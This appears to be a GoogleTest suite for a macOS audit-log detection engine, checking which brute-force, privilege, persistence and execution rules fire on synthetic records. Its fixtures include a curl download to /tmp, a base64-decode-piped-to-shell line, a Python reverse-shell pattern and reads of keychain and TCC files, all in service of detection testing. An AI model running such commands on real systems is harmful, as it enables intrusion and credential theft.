/*
 * Drives Detections::run over small hand-built audit record lists. Each finding's rule, tactic,
 * grade, technique, summary, record ids and user are compared with expected values, and the
 * explanation texts are left to the separate table. Records come from the at helper, which fills
 * in a subject for uid orvik at a fixed base time and origin. numbered assigns ids, so a finding's
 * last id indexes back to its record. After every run, expectTimes checks that each finding
 * carries its last record's time and that the list is in time order. Further tests probe the burst
 * window, the login-after-burst hour, origin grouping, ordering with unusable times, and
 * interruption checks.
 */
#include "Engine/Analysis/Detections.h"
#include "Engine/BSM/UserResolver.h"
#include "support/RecordValue.h"

#include <gtest/gtest.h>

#include <cmath>
#include <limits>
#include <ostream>

using TestRecords::numbered;
using TestRecords::RecordValue;

namespace {

// Base time in epoch seconds; every record time is t0 plus a small offset, so the cases reason in
// offsets only.
constexpr double t0 = 1700000000;
// User id seeded as the name orvik before the suite runs, so findings show a name rather than a
// number; a zero effective user shows as root in the expected users.
constexpr uint32_t orvik = 7501;
// Origin address given to every record built by at unless a case passes another; the burst and
// login summaries quote it verbatim.
const std::string attacker = "203.0.113.7";

// Event numbers used below, with their bundled catalogue descriptions.
constexpr uint16_t userAuthentication = 45023; // "user authentication"
constexpr uint16_t openSSHLogin = 32800;       // "OpenSSH login"
constexpr uint16_t localLogin = 6152;          // "login - local"
constexpr uint16_t sudoAuthorised = 45028;     // "sudo(1)", privilege elevation
constexpr uint16_t suLogin = 6159;             // "su(1)", privilege elevation
constexpr uint16_t createUser = 6207;          // "create user"
constexpr uint16_t modifyUser = 6208;          // "modify user"
constexpr uint16_t auditShutdown = 45001;      // "audit shutdown"
constexpr uint16_t auditon = 138;              // "auditon(2)"
constexpr uint16_t settimeofday = 37;
constexpr uint16_t taskForPid = 43048; // "task_for_pid()"
constexpr uint16_t chmodEvent = 10;
constexpr uint16_t execve = 23;
constexpr uint16_t unlinkEvent = 6;   // "unlink(2)", class fd
constexpr uint16_t renameEvent = 42;  // "rename(2)", classes fc,fd
constexpr uint16_t openRead = 72;     // "open(2) - read", class fr
constexpr uint16_t openTruncate = 74; // classes fd,fr,fa,fm
constexpr uint16_t openWrite = 76;    // "open(2) - write", class fw
constexpr uint16_t connectEvent = 32;
constexpr uint16_t sockConnect = 248;

// A finding without its random id, with its time checked separately and its explanation left to
// the one table of explanation texts.
struct Seen {
    std::string rule;
    std::string category;
    Severity severity = Severity::info;
    std::string technique;
    // One-line text built by the rule, e.g. the burst count, origin and sorted targets, or an
    // event description with a path.
    std::string summary;
    // Record ids the finding cites, in order; for a burst these are the ids of every failure in
    // its window.
    std::vector<int64_t> ids;
    // Resolved subject name, written as 'orvik → root' when the two subject users differ, or '—'
    // when the record has no subject.
    std::string user;

    // Defaulted equality compares every field, so EXPECT_EQ on vectors of Seen checks order as
    // well as content.
    bool operator==(const Seen &) const = default;
};

// Found by gtest through argument-dependent lookup, so a failing comparison prints each Seen as
// bar-separated fields instead of raw bytes.
void PrintTo(const Seen &s, std::ostream *os)
{
    *os << "{" << s.rule << " | " << s.category << " | " << severityTitle(s.severity) << " | " << s.technique << " | "
        << s.summary << " | ids";
    // Ids follow the word ids separated by spaces, so an empty list still shows the label.
    for (int64_t id : s.ids) *os << " " << id;
    *os << " | " << s.user << "}";
}

// Projects each finding to a Seen in output order, dropping the random id and the time. An empty
// technique becomes '(none)' so it shows plainly in a mismatch.
std::vector<Seen> seen(const std::vector<Finding> &findings)
{
    std::vector<Seen> out;
    for (const Finding &f : findings)
        out.push_back({std::string(f.rule), std::string(f.category), f.severity,
                       f.technique.empty() ? "(none)" : std::string(f.technique), std::string(f.summary),
                       f.recordIDs.toVector(), f.user});
    return out;
}

// Keeps only the rule names, for tests that check which rules fire and in what order.
std::vector<std::string> rules(const std::vector<Finding> &findings)
{
    std::vector<std::string> out;
    for (const Finding &f : findings) out.emplace_back(f.rule);
    return out;
}

// A record by orvik at dt seconds after t0, from the attacker's address.
RecordValue at(uint16_t event, double dt, const std::string &address = attacker)
{
    // The first two subject values are the users shown before and after the arrow; 300 is the pid
    // and 4242 the session, as the expected 'pid 300' and 'session 4242' show. std::move takes the
    // value out of the reference that the builder chain returns.
    return std::move(RecordValue(event, t0 + dt).subject(orvik, orvik, 300, address, 4242));
}

class DetectionsTest : public ::testing::Test {
protected:
    // Runs once before any case, so the resolver already maps orvik's uid to its name when
    // findings are built.
    static void SetUpTestSuite() { UserResolver::shared().seed(orvik, "orvik"); }

    // Every finding's time is that of its last record, and the list is in time order.
    static void expectTimes(const std::vector<AuditRecord> &records, const std::vector<Finding> &findings)
    {
        for (size_t i = 0; i < findings.size(); ++i) {
            // A finding with no ids would make back() undefined, so the check stops there for that
            // run.
            ASSERT_FALSE(findings[i].recordIDs.empty());
            const int64_t last = findings[i].recordIDs.back();
            // Ids are one-based positions in records, so id 5 is read from records[4]; every
            // caller must number its records that way.
            EXPECT_EQ(findings[i].time, records[size_t(last - 1)].time) << findings[i].rule;
            if (i > 0) {
                // Equal times are allowed, since several findings can share one second.
                EXPECT_LE(findings[i - 1].time, findings[i].time);
            }
        }
    }
};

// The first cases pin the burst rule. Five failed authentications within 400 s fire one high
// finding citing ids 1 to 5. Targets are taken from the <name> texts, deduplicated and sorted
// (admin, orvik), and there is no target clause when no text names one. The user reads 'orvik →
// root' because the fifth record's second user is 0. A remote login 1800 s after a burst from the
// same origin becomes the critical login-after finding instead of a plain remote login.
TEST_F(DetectionsTest, EachRuleFamilyFiresExactlyItsFindings)
{
    // A failed OpenSSH login is reported as an authentication failure summarised by its event
    // description, and a successful local login fires nothing. A failed sudo is summarised by its
    // first text only, ignoring the second; a successful su by its description.
    struct Case {
        // Passed to SCOPED_TRACE, so a failing expectation names its case.
        const char *name;
        // Built with numbered, so ids follow list position from 1. Account changes fire only on
        // success, and audit shutdown fires even when failed. auditon is graded medium with
        // '(failed)' appended when it failed, high otherwise.
        std::vector<AuditRecord> records;
        // Findings in output order; an empty list means no record may fire. The clock rule names
        // the image's base name, else the subject pid, else pid 0 with user '—' for the record
        // built without a subject. task_for_pid fires only when a target is given and its pid
        // differs from the caller's 300.
        std::vector<Seen> expected;
    };
    // chmod reads the first argument named 'mode' or 'new mode', so 0644 before 04755 fires
    // nothing; it reports the first path, or '?' when none. /private/tmp counts as /tmp. One exec
    // can fire its location rule and then every matching command rule in table order. Matching
    // ignores case, so 'BASE64 -D' matches, but summaries keep arguments as written. Path rules
    // give one finding per record, pass over the tccd and /System/Library readers and failed
    // writes, and only a connect's first socket is judged.
    const Case cases[] = {
        {"five failures in ten minutes are one brute force, naming the sorted targets",
         numbered({at(userAuthentication, 0).failed().text("Authentication for <orvik> failed"),
                   at(userAuthentication, 100).failed().text("Authentication for <admin> failed"),
                   at(userAuthentication, 200).failed().text("no target here"),
                   at(userAuthentication, 300).failed().text("Authentication for <orvik> failed"),
                   RecordValue(userAuthentication, t0 + 400).failed().subject(orvik, 0, 300, attacker)}),
         {{"Password brute force",
           "Credential Access",
           Severity::high,
           "T1110",
           "5+ failed authentications from 203.0.113.7 within 10 minutes (targets: admin, orvik)",
           {1, 2, 3, 4, 5},
           "orvik → root"}}},
        {"a remote login half an hour after a burst is a login after brute force, not a remote login",
         numbered({at(userAuthentication, 0).failed(), at(userAuthentication, 1).failed(),
                   at(userAuthentication, 2).failed(), at(userAuthentication, 3).failed(),
                   at(userAuthentication, 4).failed(), at(openSSHLogin, 1804)}),
         {{"Password brute force",
           "Credential Access",
           Severity::high,
           "T1110",
           "5+ failed authentications from 203.0.113.7 within 10 minutes",
           {1, 2, 3, 4, 5},
           "orvik"},
          {"Login after brute force",
           "Initial Access",
           Severity::critical,
           "T1110",
           "Successful remote login from 203.0.113.7 shortly after a brute-force burst",
           {6},
           "orvik"}}},
        {"a remote login without a burst, and a failed one counted as an authentication failure",
         numbered({at(openSSHLogin, 0), at(openSSHLogin, 10).failed(), at(localLogin, 20)}),
         {{"Remote login",
           "Lateral Movement",
           Severity::medium,
           "T1021.004",
           "Remote login (OpenSSH login) from 203.0.113.7",
           {1},
           "orvik"},
          {"Authentication failure", "Credential Access", Severity::low, "T1110", "OpenSSH login", {2}, "orvik"}}},
        {"privilege elevation, failed or not, summarised by its first text or its description",
         numbered({at(sudoAuthorised, 0).failed().text("3 incorrect password attempts").text("second"),
                   RecordValue(suLogin, t0 + 1).subject(orvik, 0, 301, "0.0.0.0", 4242)}),
         {{"Failed privilege elevation",
           "Privilege Escalation",
           Severity::medium,
           "T1548.003",
           "3 incorrect password attempts",
           {1},
           "orvik"},
          {"Privilege elevation", "Privilege Escalation", Severity::low, "T1548.003", "su(1)", {2}, "orvik → root"}}},
        {"an isolated authentication failure",
         numbered({at(userAuthentication, 0).failed()}),
         {{"Authentication failure", "Credential Access", Severity::low, "T1110", "user authentication", {1}, "orvik"}}},
        {"accounts created or modified when the change succeeded",
         numbered({at(createUser, 0).text("create user <eve>"), at(modifyUser, 1), at(createUser, 2).failed()}),
         {{"Account created", "Persistence", Severity::high, "T1136.001", "create user <eve>", {1}, "orvik"},
          {"Account modified", "Persistence", Severity::high, "T1098", "modify user", {2}, "orvik"}}},
        {"audit shutdown even when failed, and configuration changes graded by outcome",
         numbered({at(auditShutdown, 0).failed(), at(auditon, 1).failed(), at(auditon, 2)}),
         {{"Audit stopped", "Defense Evasion", Severity::low, "T1562", "audit shutdown", {1}, "orvik"},
          {"Audit configuration change", "Defense Evasion", Severity::medium, "T1562", "auditon(2) (failed)", {2}, "orvik"},
          {"Audit configuration change", "Defense Evasion", Severity::high, "T1562", "auditon(2)", {3}, "orvik"}}},
        {"clock changes name the image, else the pid, else pid 0",
         numbered({at(settimeofday, 0).image("/usr/sbin/ntpd"), at(settimeofday, 1), RecordValue(313, t0 + 2),
                   at(settimeofday, 3).failed()}),
         {{"System clock changed", "Defense Evasion", Severity::medium, "T1070.006", "settimeofday() by ntpd", {1}, "orvik"},
          {"System clock changed",
           "Defense Evasion",
           Severity::medium,
           "T1070.006",
           "settimeofday() by pid 300",
           {2},
           "orvik"},
          {"System clock changed", "Defense Evasion", Severity::medium, "T1070.006", "settimeofday() by pid 0", {3}, "—"}}},
        {"memory access to another process only",
         numbered({at(taskForPid, 0).target(1, 0), at(taskForPid, 1).target(300, 0), at(taskForPid, 2)}),
         {{"Process memory access",
           "Privilege Escalation",
           Severity::medium,
           "T1055",
           "task_for_pid() on pid 1 (root)",
           {1},
           "orvik"}}},
        {"setuid and setgid bits, with the path or a question mark",
         numbered({at(chmodEvent, 0).arg("mode", 04755).path("/tmp/sh").path("/tmp/other"),
                   at(chmodEvent, 1).arg("fd", 3).arg("new mode", 02750), at(chmodEvent, 2).arg("mode", 0755).path("/a"),
                   at(chmodEvent, 3).arg("mode", 0644).arg("mode", 04755).path("/b")}),
         {{"Setuid/setgid bit set", "Privilege Escalation", Severity::high, "T1548.001", "chmod 4755 /tmp/sh", {1}, "orvik"},
          {"Setuid/setgid bit set", "Privilege Escalation", Severity::high, "T1548.001", "chmod 2750 ?", {2}, "orvik"}}},
        {"execution from suspicious locations",
         numbered({at(execve, 0).path("/private/tmp/payload").execArgs({"/private/tmp/payload", "-q", "now"}),
                   at(execve, 1).path("/Users/orvik/.agent"), at(execve, 2).path("/tmp/failed").failed()}),
         {{"Execution from /tmp", "Execution", Severity::high, "T1204.002", "/private/tmp/payload -q now", {1}, "orvik"},
          {"Execution from hidden path", "Execution", Severity::high, "T1564.001", "/Users/orvik/.agent ", {2}, "orvik"}}},
        {"every matching command rule fires, after the location, with the arguments as written",
         numbered({at(execve, 0).path("/tmp/kit/curl").execArgs({"curl", "-o", "/tmp/a", "http://198.51.100.2/x"}),
                   at(execve, 1).path("/bin/sh").execArgs({"sh", "-c", "echo aGk= | BASE64 -D | sh"}),
                   at(execve, 2).path("/usr/bin/whoami")}),
         {{"Execution from /tmp",
           "Execution",
           Severity::high,
           "T1204.002",
           "/tmp/kit/curl -o /tmp/a http://198.51.100.2/x",
           {1},
           "orvik"},
          {"Tool transfer to unusual location",
           "Command and Control",
           Severity::medium,
           "T1105",
           "curl -o /tmp/a http://198.51.100.2/x",
           {1},
           "orvik"},
          {"Encoded payload decoded",
           "Defense Evasion",
           Severity::high,
           "T1140",
           "sh -c echo aGk= | BASE64 -D | sh",
           {2},
           "orvik"},
          {"Download piped to shell",
           "Execution",
           Severity::high,
           "T1059.004",
           "sh -c echo aGk= | BASE64 -D | sh",
           {2},
           "orvik"},
          {"User / host discovery", "Discovery", Severity::info, "T1033", "/usr/bin/whoami", {3}, "orvik"}}},
        {"the command line is lowercased as Unicode text, so a Kelvin sign reads as k",
         numbered({at(execve, 0).path("/usr/bin/python3").execArgs({"python3", "-c", "import SOC\u212AET"})}),
         {{"Reverse shell pattern",
           "Execution",
           Severity::critical,
           "T1059",
           "python3 -c import SOC\u212AET",
           {1},
           "orvik"}}},
        {"log removal, persistence writes and sensitive reads, one finding per record",
         numbered({at(unlinkEvent, 0).path("/var/log/system.log"),
                   at(renameEvent, 1).path("/Users/orvik/.zsh_history").path("/Users/orvik/.zsh_history.bak"),
                   at(openWrite, 2).path("/Users/orvik/notes").path("/Library/LaunchDaemons/x.plist"),
                   at(openRead, 3)
                       .image("/usr/bin/sqlite3")
                       .path("/Library/Application Support/com.apple.TCC/TCC.db")
                       .path("/Users/orvik/Library/Keychains/login.keychain-db")}),
         {{"Log or history removed",
           "Defense Evasion",
           Severity::high,
           "T1070.002",
           "unlink(2): /var/log/system.log",
           {1},
           "orvik"},
          {"Log or history removed",
           "Defense Evasion",
           Severity::high,
           "T1070.003",
           "rename(2): /Users/orvik/.zsh_history",
           {2},
           "orvik"},
          {"Persistence location modified",
           "Persistence",
           Severity::high,
           "T1543.004",
           "open(2) - write: /Library/LaunchDaemons/x.plist",
           {3},
           "orvik"},
          {"Sensitive data access",
           "Credential Access",
           Severity::medium,
           "T1555",
           "open(2) - read: /Library/Application Support/com.apple.TCC/TCC.db",
           {4},
           "orvik"}}},
        {"path rules follow the event's classes and skip system readers",
         numbered({at(unlinkEvent, 0).path("/Users/orvik/Library/LaunchAgents/x.plist"),
                   at(openTruncate, 1).path("/var/log/system.log"),
                   at(openRead, 2)
                       .image("/System/Library/PrivateFrameworks/TCC.framework/tccd")
                       .path("/Library/Application Support/com.apple.TCC/TCC.db"),
                   at(openRead, 3)
                       .image("/System/Library/x")
                       .path("/Users/orvik/Library/Keychains/login.keychain")
                       .path("/Users/orvik/Library/Cookies/c"),
                   at(openWrite, 4).failed().path("/Library/LaunchDaemons/x.plist")}),
         {}},
        {"a system process's sensitive path is passed over, its other paths still count",
         numbered({at(openWrite, 0)
                       .image("/System/Library/x")
                       .path("/Users/orvik/Library/Keychains/login.keychain")
                       .path("/Library/LaunchDaemons/x.plist"),
                   at(unlinkEvent, 1)
                       .image("/System/Library/x")
                       .path("/Users/orvik/Library/Keychains/login.keychain")
                       .path("/var/log/system.log")}),
         {{"Persistence location modified",
           "Persistence",
           Severity::high,
           "T1543.004",
           "open(2) - write: /Library/LaunchDaemons/x.plist",
           {1},
           "orvik"},
          {"Log or history removed",
           "Defense Evasion",
           Severity::high,
           "T1070.002",
           "unlink(2): /var/log/system.log",
           {2},
           "orvik"}}},
        {"network use by a binary in a suspicious location, first socket only",
         numbered({at(connectEvent, 0).image("/Users/Shared/agent").socket("198.51.100.9:443").socket("/tmp/s"),
                   at(sockConnect, 1).image("/tmp/agent").socket("/var/run/x.sock").socket("198.51.100.9:443"),
                   at(connectEvent, 2).image("/usr/bin/curl").socket("198.51.100.9:443"),
                   at(connectEvent, 3).image("/tmp/agent").socket("198.51.100.9:443").failed(),
                   at(connectEvent, 4).image("/tmp/agent")}),
         {{"Network from suspicious binary",
           "Command and Control",
           Severity::high,
           "T1071",
           "agent → 198.51.100.9:443",
           {1},
           "orvik"}}},
    };
    // Every case goes through the same three checks, so a new case only adds records and
    // expectations.
    for (const Case &c : cases) {
        // Labels every failure below with the case's name, since one loop runs all cases.
        SCOPED_TRACE(c.name);
        const auto findings = Detections::run(c.records);
        // Whole lists are compared, so an extra, absent or reordered finding fails. A hidden-path
        // exec without arguments is expected as its path followed by a trailing space.
        EXPECT_EQ(seen(findings), c.expected);
        // Times are checked apart from Seen because each must equal its last record's time rather
        // than a constant in the table.
        expectTimes(c.records, findings);
    }
}

// Users and groups are created under several event numbers; every other account event is a change.
TEST_F(DetectionsTest, AccountEventsTellCreationsFromOtherChanges)
{
    // The table below binds these strings by reference, so they must live at least as long as
    // cases; both sit in this same scope.
    const std::string created = "Account created", modified = "Account modified";
    // Sixteen event numbers: three create and the other thirteen modify. Each, as a single
    // successful record, must give exactly that one rule.
    const struct {
        uint16_t event;
        const std::string &rule;
    } cases[] = {
        {6207, created},  {45015, created},  {6511, created},   {6208, modified},  {6209, modified},  {6210, modified},
        {6211, modified}, {45014, modified}, {45016, modified}, {45017, modified}, {45018, modified}, {45019, modified},
        {6512, modified}, {6513, modified},  {6514, modified},  {6515, modified},
    };
    // Each event runs alone at t0 with a full subject; streaming the event number makes a failure
    // name it.
    for (const auto &c : cases)
        EXPECT_EQ(rules(Detections::run(numbered({at(c.event, 0)}))), std::vector<std::string>{c.rule}) << c.event;
}

TEST_F(DetectionsTest, AnOrdinarySessionFiresNothing)
{
    // Everyday records that come close to a trigger without meeting it. These include git and curl
    // from /usr/bin, a chmod to 0644, an unlink under /tmp, a failed clock change, task_for_pid on
    // the caller's own pid 300, and crontab -l.
    const auto records = numbered({
        RecordValue(localLogin, t0).subject(orvik, orvik, 200, "0.0.0.0"),
        at(6153, 1),
        at(2, 2).arg("child PID", 301),
        at(execve, 3).path("/usr/bin/git").execArgs({"git", "status"}).image("/usr/bin/git"),
        at(openRead, 4).path("/etc/hosts").image("/usr/bin/git"),
        at(openWrite, 5).path("/Users/orvik/notes.txt"),
        at(unlinkEvent, 6).path("/tmp/scratch"),
        at(chmodEvent, 7).arg("mode", 0644).path("/Users/orvik/notes.txt"),
        at(settimeofday, 8).failed(),
        RecordValue(taskForPid, t0 + 9).subject(orvik, orvik, 300).target(300, orvik),
        at(connectEvent, 10).image("/usr/bin/curl").socket("198.51.100.9:443"),
        at(execve, 11).path("/usr/bin/crontab").execArgs({"crontab", "-l"}),
        at(1, 12),
    });
    // Not one finding is allowed from this session.
    EXPECT_TRUE(Detections::run(records).empty());
    // An empty input must give an empty list rather than fail.
    EXPECT_TRUE(Detections::run({}).empty());
}

TEST_F(DetectionsTest, BruteForceWindowEdges)
{
    struct Case {
        const char *name;
        std::vector<double> failures; // seconds after t0, all from one origin
        // Expected id lists of the burst findings, in output order.
        std::vector<std::vector<int64_t>> windows;
        // How many 'Authentication failure' findings the run must give.
        size_t isolatedFailures;
    };
    // Windows are inclusive at 600 s: five failures at 0 to 600 s fire, five at 0 to 600.5 s do
    // not. Four failures are reported one by one, but once an origin has five or more, none is
    // reported alone, even when no window fires. With failures every 100 s, ids 6 to 11 fire
    // nothing after the first window; the twelfth fires a second window citing ids 6 to 12, which
    // span 500 s to 1100 s.
    const Case cases[] = {
        {"four failures are isolated failures", {0, 1, 2, 3}, {}, 4},
        {"five fire at the fifth", {0, 1, 2, 3, 4}, {{1, 2, 3, 4, 5}}, 0},
        {"a sixth inside the window adds nothing", {0, 1, 2, 3, 4, 5}, {{1, 2, 3, 4, 5}}, 0},
        {"five spanning exactly 600 s still fire", {0, 150, 300, 450, 600}, {{1, 2, 3, 4, 5}}, 0},
        {"five spanning 600.5 s do not, nor count as isolated", {0, 150, 300, 450, 600.5}, {}, 0},
        {"five or more spread over hours give nothing at all", {0, 3600, 7200, 10800, 14400, 18000}, {}, 0},
        {"eleven at 100 s steps give one window",
         {0, 100, 200, 300, 400, 500, 600, 700, 800, 900, 1000},
         {{1, 2, 3, 4, 5}},
         0},
        {"twelve at 100 s steps give a second, larger window",
         {0, 100, 200, 300, 400, 500, 600, 700, 800, 900, 1000, 1100},
         {{1, 2, 3, 4, 5}, {6, 7, 8, 9, 10, 11, 12}},
         0},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<AuditRecord> records;
        for (double dt : c.failures) {
            records.push_back(at(userAuthentication, dt).failed());
            // Ids are set to the one-based position by hand, as expectTimes requires for its
            // index.
            records.back().id = int64_t(records.size());
        }
        const auto findings = Detections::run(records);
        std::vector<std::vector<int64_t>> windows;
        size_t isolated = 0;
        for (const Finding &f : findings) {
            if (f.rule == "Password brute force") {
                windows.push_back(f.recordIDs.toVector());
                // The count in the summary is the window size, e.g. '7+' for the second window of
                // the twelve-failure case.
                EXPECT_EQ(f.summary, std::to_string(f.recordIDs.size()) + "+ failed authentications from " + attacker
                                         + " within 10 minutes");
            } else {
                // Any other finding from these records must be an isolated authentication failure.
                EXPECT_EQ(f.rule, "Authentication failure");
                ++isolated;
            }
        }
        EXPECT_EQ(windows, c.windows);
        EXPECT_EQ(isolated, c.isolatedFailures);
        expectTimes(records, findings);
    }
}

TEST_F(DetectionsTest, LoginAfterBurstEdges)
{
    // Five failures end a burst at t0 + 400; then one successful remote login.
    struct Case {
        const char *name;
        double login;
        std::string address;
        const char *rule;
    };
    // The burst ends at 400 s, so the login time minus 400 is the gap. A gap of 0 s or 3600 s
    // gives a plain remote login, while 1 s and 3599.5 s give login after brute force, so the gap
    // must be above zero and below an hour. A login from another address ignores the burst.
    const Case cases[] = {
        {"at the burst's own time", 400, attacker, "Remote login"},
        {"one second after", 401, attacker, "Login after brute force"},
        {"just under an hour after", 3999.5, attacker, "Login after brute force"},
        {"exactly an hour after", 4000, attacker, "Remote login"},
        {"sixty-one minutes after", 400 + 61 * 60, attacker, "Remote login"},
        {"from another origin", 1000, "198.51.100.1", "Remote login"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        const auto records = numbered({at(userAuthentication, 0).failed(), at(userAuthentication, 100).failed(),
                                       at(userAuthentication, 200).failed(), at(userAuthentication, 300).failed(),
                                       at(userAuthentication, 400).failed(), at(openSSHLogin, c.login, c.address)});
        // The burst finding always comes first, since its time, 400 s, is never later than the
        // login's.
        EXPECT_EQ(rules(Detections::run(records)), (std::vector<std::string>{"Password brute force", c.rule}));
    }
}

TEST_F(DetectionsTest, ALoginIsComparedWithTheOriginsLatestBurst)
{
    // The login comes ten minutes after the first burst, but the origin's second burst, reported
    // later in the input yet earlier in phase order, is the one it is measured against.
    std::vector<AuditRecord> records = numbered({
        at(userAuthentication, 0).failed(),
        at(userAuthentication, 1).failed(),
        at(userAuthentication, 2).failed(),
        at(userAuthentication, 3).failed(),
        at(userAuthentication, 4).failed(),
        at(openSSHLogin, 600),
        at(userAuthentication, 5000).failed(),
        at(userAuthentication, 5001).failed(),
        at(userAuthentication, 5002).failed(),
        at(userAuthentication, 5003).failed(),
        at(userAuthentication, 5004).failed(),
        at(openSSHLogin, 5600),
    });
    // The login at 600 s is measured against the burst ending at 5004 s, which is not before it,
    // so it stays a plain remote login. The login at 5600 s is 596 s after that burst and becomes
    // login after brute force. Output follows time, so the findings interleave.
    EXPECT_EQ(rules(Detections::run(records)),
              (std::vector<std::string>{"Password brute force", "Remote login", "Password brute force",
                                        "Login after brute force"}));
}

TEST_F(DetectionsTest, OriginsGroupFailures)
{
    struct Case {
        const char *name;
        std::optional<std::string> address; // nothing: no subject at all
        // Text expected after 'from' in the burst summary.
        std::string origin;
    };
    const Case cases[] = {
        {"an unspecified IPv4 address falls back to the session", "0.0.0.0", "session 4242"},
        {"an unspecified IPv6 address falls back to the session", "::", "session 4242"},
        {"an empty address is its own, empty origin", "", ""},
        {"an IPv6 address is kept as it is", "2001:db8::1", "2001:db8::1"},
        {"no subject is unknown", std::nullopt, "unknown"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<AuditRecord> records;
        for (int i = 0; i < 5; ++i) {
            records.push_back(c.address ? at(userAuthentication, i, *c.address).failed()
                                        : RecordValue(userAuthentication, t0 + i).failed());
            // Five failures one second apart with ids 1 to 5 make exactly one burst and no
            // isolated failure.
            records.back().id = i + 1;
        }
        const auto findings = Detections::run(records);
        // Asserted, so findings[0] below is always valid.
        ASSERT_EQ(findings.size(), 1u);
        EXPECT_EQ(findings[0].summary, "5+ failed authentications from " + c.origin + " within 10 minutes");
        // A record with no subject resolves to user '—'.
        EXPECT_EQ(findings[0].user, c.address ? "orvik" : "—");
    }
}

TEST_F(DetectionsTest, FailedElevationsCountTowardsTheOriginsBurst)
{
    // All records use the unspecified address, so they group under session 4242. The three failed
    // sudo and su each are also reported as failed elevations. The two failed local logins are not
    // reported alone once the origin reaches five.
    const auto records = numbered({at(sudoAuthorised, 0, "0.0.0.0").failed(),
                                   at(sudoAuthorised, 60, "0.0.0.0").failed(), at(suLogin, 120, "0.0.0.0").failed(),
                                   at(localLogin, 180, "0.0.0.0").failed(), at(localLogin, 240, "0.0.0.0").failed()});
    const auto findings = Detections::run(records);
    EXPECT_EQ(rules(findings), (std::vector<std::string>{"Failed privilege elevation", "Failed privilege elevation",
                                                         "Failed privilege elevation", "Password brute force"}));
    // The burst is last because its time is the fifth record's, 240 s, after the elevations at 0,
    // 60 and 120 s.
    EXPECT_EQ(findings.back().summary, "5+ failed authentications from session 4242 within 10 minutes");
}

TEST_F(DetectionsTest, FindingsComeInTimeOrderThenCreationOrder)
{
    // Input out of time order; at t0 + 4 the brute force (made before the record pass) comes
    // before the audit shutdown of the same second, which comes first in the input.
    auto records = numbered(
        {at(auditShutdown, 4), at(execve, 9).path("/tmp/x/curl").execArgs({"curl", "-o", "/tmp/y", "http://a"}),
         at(userAuthentication, 0).failed(), at(userAuthentication, 1).failed(), at(userAuthentication, 2).failed(),
         at(userAuthentication, 3).failed(), at(userAuthentication, 4).failed(), at(settimeofday, 2)});
    const auto findings = Detections::run(records);
    // The clock change at 2 s comes first. The burst and the audit shutdown share 4 s and keep
    // creation order. The exec at 9 s gives its location finding before its command finding.
    EXPECT_EQ(rules(findings), (std::vector<std::string>{"System clock changed", "Password brute force", "Audit stopped",
                                                         "Execution from /tmp", "Tool transfer to unusual location"}));
    // Ids are random, so they are only checked to be set and not all equal.
    for (const Finding &f : findings) EXPECT_FALSE(f.id.isNull());
    EXPECT_NE(findings[0].id, findings[1].id);
}

TEST_F(DetectionsTest, UnusableTimesNeitherCrashNorUnsettleTheOrder)
{
    const double nan = std::numeric_limits<double>::quiet_NaN();
    const double inf = std::numeric_limits<double>::infinity();
    std::vector<AuditRecord> records;
    // Seven times, including NaN and both infinities, each given to a failed authentication and an
    // audit shutdown; all fourteen records share one origin.
    for (double time : {nan, t0, inf, nan, -inf, t0 + 1, nan}) {
        records.push_back(at(userAuthentication, 0).failed());
        records.back().time = time;
        records.push_back(at(auditShutdown, 0));
        records.back().time = time;
    }
    // Ids are assigned after building, one-based by position.
    for (size_t i = 0; i < records.size(); ++i) records[i].id = int64_t(i + 1);
    const auto findings = Detections::run(records);
    // Only the shutdown count is fixed below; which authentication findings appear is left
    // unchecked.
    ASSERT_FALSE(findings.empty());
    size_t stopped = 0;
    for (size_t i = 0; i < findings.size(); ++i) {
        stopped += findings[i].rule == "Audit stopped";
        // Order is checked only between two numeric times, since every comparison involving NaN is
        // false.
        if (i > 0 && !std::isnan(findings[i - 1].time) && !std::isnan(findings[i].time)) {
            EXPECT_LE(findings[i - 1].time, findings[i].time);
        }
        // Once a NaN appears, every later finding must be NaN, so NaN sorts after +infinity.
        if (i > 0 && std::isnan(findings[i - 1].time)) {
            EXPECT_TRUE(std::isnan(findings[i].time)) << "NaN sorts last";
        }
    }
    // Each of the seven audit shutdowns fires whatever its time.
    EXPECT_EQ(stopped, 7u);
}

// A load that is cancelled, superseded or out of memory stops inside the per-record rules, not
// only before them: their loop over a long list asks the thread's interruption as it goes.
TEST(DetectionsCheckpoints, ThePerRecordRulesAskAsTheyGo)
{
    // Counts calls instead of stopping anything, so the run finishes and the count shows how often
    // the loop asked.
    struct Counting final : Parallel::Interruption {
        int checks = 0;
        void check(uint64_t, uint64_t) override { ++checks; }
    } counting;
    std::vector<AuditRecord> records;
    // 10 240 records, each a read with the same path, so the loop runs long enough to ask many
    // times.
    for (int i = 0; i < 10 * 1024; ++i) {
        records.push_back(at(openRead, i).path("/etc/hosts"));
        records.back().id = i + 1;
    }
    {
        // The scope installs counting for this thread while it lives; the braces end it before the
        // count is read.
        const Parallel::InterruptionScope scope(&counting);
        Detections::run(records, Parallel::Pool::single());
    }
    // At least ten checks over 10 240 records; the exact spacing between checks is not pinned.
    EXPECT_GE(counting.checks, 10);
}

} // namespace
